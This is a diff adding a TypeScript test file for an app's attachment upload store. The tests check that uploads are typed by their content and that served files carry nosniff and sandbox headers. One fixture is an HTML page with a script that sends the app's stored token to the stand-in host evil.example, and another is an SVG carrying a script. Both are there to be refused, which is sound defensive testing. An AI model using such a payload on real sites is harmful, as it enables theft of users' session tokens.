@@ -1,0 +1,98 @@
+import { mkdtempSync, rmSync, writeFileSync } from "node:fs";
+import { tmpdir } from "node:os";
+import { join } from "node:path";
+import { pathToFileURL } from "node:url";
+
+import { LocalStorage } from "../src/common/local/LocalStorage";
+import { FILE_TOO_LARGE, HttpManager } from "../src/common/manager/HttpManager";
+import { standin } from "./inprocess";
+import { drawPng } from "./png";
+import { MAX_UPLOAD_BYTES } from "./router";
+
+// The attachment store takes only the kinds the app sends, told by their bytes, and serves
+// every file so that a browser never runs it as a page of the app's origin.
+
+beforeEach(async () => {
+  standin.reset();
+  await LocalStorage.init();
+});
+
+const text = (s: string) => new TextEncoder().encode(s);
+const JPEG = Uint8Array.from([0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10, 0x4a, 0x46, 0x49, 0x46, 0x00, 0x01, 0xff, 0xd9]);
+const PAGE = "<html><script>fetch('//evil.example/?t='+localStorage.getItem('qb.token'))</script></html>";
+
+const upload = (name: string, contentType: string, bytes: Uint8Array) =>
+  standin.handle({ method: "POST", path: "/api/attachment/upload", headers: {}, file: { name, contentType, bytes } });
+
+const served = (path: string) => standin.handle({ method: "GET", path: `/attachment/${path}`, headers: {} });
+
+describe("what the store refuses", () => {
+  it.each([
+    ["an HTML page", "page.html", "text/html", text(PAGE), "不支持的文件类型"],
+    ["an SVG picture with a script", "logo.svg", "image/svg+xml", text('<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>'), "不支持的文件类型"],
+    ["an HTML page named as a photo", "photo.jpg", "image/jpeg", text(PAGE), "不支持的文件类型"],
+    ["an empty file", "empty.png", "image/png", new Uint8Array(0), "文件内容为空"],
+  ])("%s", (_case, name, type, bytes, message) => {
+    const before = standin.state.attachments.size;
+    const reply = upload(name, type, bytes);
+    expect(reply.status).toBe(200);
+    expect(JSON.parse(String(reply.body))).toEqual({ code: 400, message });
+    expect(standin.state.attachments.size).toBe(before);
+  });
+
+  it("a file above the size limit is answered with HTTP status 413", () => {
+    const big = new Uint8Array(MAX_UPLOAD_BYTES + 1);
+    big.set(JPEG);
+    expect(upload("big.jpg", "image/jpeg", big).status).toBe(413);
+  });
+});
+
+describe("what the store serves", () => {
+  it.each([
+    ["a JPEG", "photo.jpg", JPEG, "image/jpeg", /\.jpg$/],
+    ["a PNG named as a page", "x.html", drawPng(2, 2, [0, 0, 0], [9, 9, 9]), "image/png", /\.png$/],
+    ["a PDF", "contract.pdf", text("%PDF-1.7\n%%EOF"), "application/pdf", /\.pdf$/],
+    ["an AAC voice recording", "1700000000000.aac", Uint8Array.from([0xff, 0xf1, 0x50, 0x80, 0x02, 0x1f, 0xfc]), "audio/aac", /\.aac$/],
+  ])("%s is stored by its bytes and served with its type, nosniff and a sandbox", (_case, name, bytes, type, ending) => {
+    const reply = JSON.parse(String(upload(name, "text/html", bytes).body)) as { code: number; data: string };
+    expect(reply.code).toBe(200);
+    expect(reply.data).toMatch(ending);
+    const file = served(reply.data);
+    expect(file).toMatchObject({
+      status: 200,
+      contentType: type,
+      headers: { "x-content-type-options": "nosniff", "content-security-policy": "sandbox" },
+    });
+    expect(file.body).toEqual(bytes);
+  });
+
+  it("the seeded pictures carry the same headers", () => {
+    expect(served("avatar/t101.png").headers).toEqual({ "x-content-type-options": "nosniff", "content-security-policy": "sandbox" });
+  });
+});
+
+describe("the app's upload road", () => {
+  let folder: string;
+  beforeAll(() => {
+    folder = mkdtempSync(join(tmpdir(), "qb-upload-"));
+  });
+  afterAll(() => rmSync(folder, { recursive: true, force: true }));
+
+  const picked = (name: string, bytes: Uint8Array, type = "image/jpeg") => {
+    const path = join(folder, name);
+    writeFileSync(path, bytes);
+    return { uri: pathToFileURL(path).href, name, type };
+  };
+
+  it("a picture above the limit comes back as '文件过大，请裁减'", async () => {
+    const big = new Uint8Array(MAX_UPLOAD_BYTES + 1);
+    big.set(JPEG);
+    const reply = await HttpManager.uploadAttachment(picked("big.jpg", big), { noTip: true });
+    expect(reply).toMatchObject({ result: false, data: FILE_TOO_LARGE });
+  });
+
+  it("a page renamed as a picture comes back with the store's refusal", async () => {
+    const reply = await HttpManager.uploadAttachment(picked("photo.jpg", text(PAGE)), { noTip: true });
+    expect(reply).toMatchObject({ result: false, data: "不支持的文件类型" });
+  });
+});
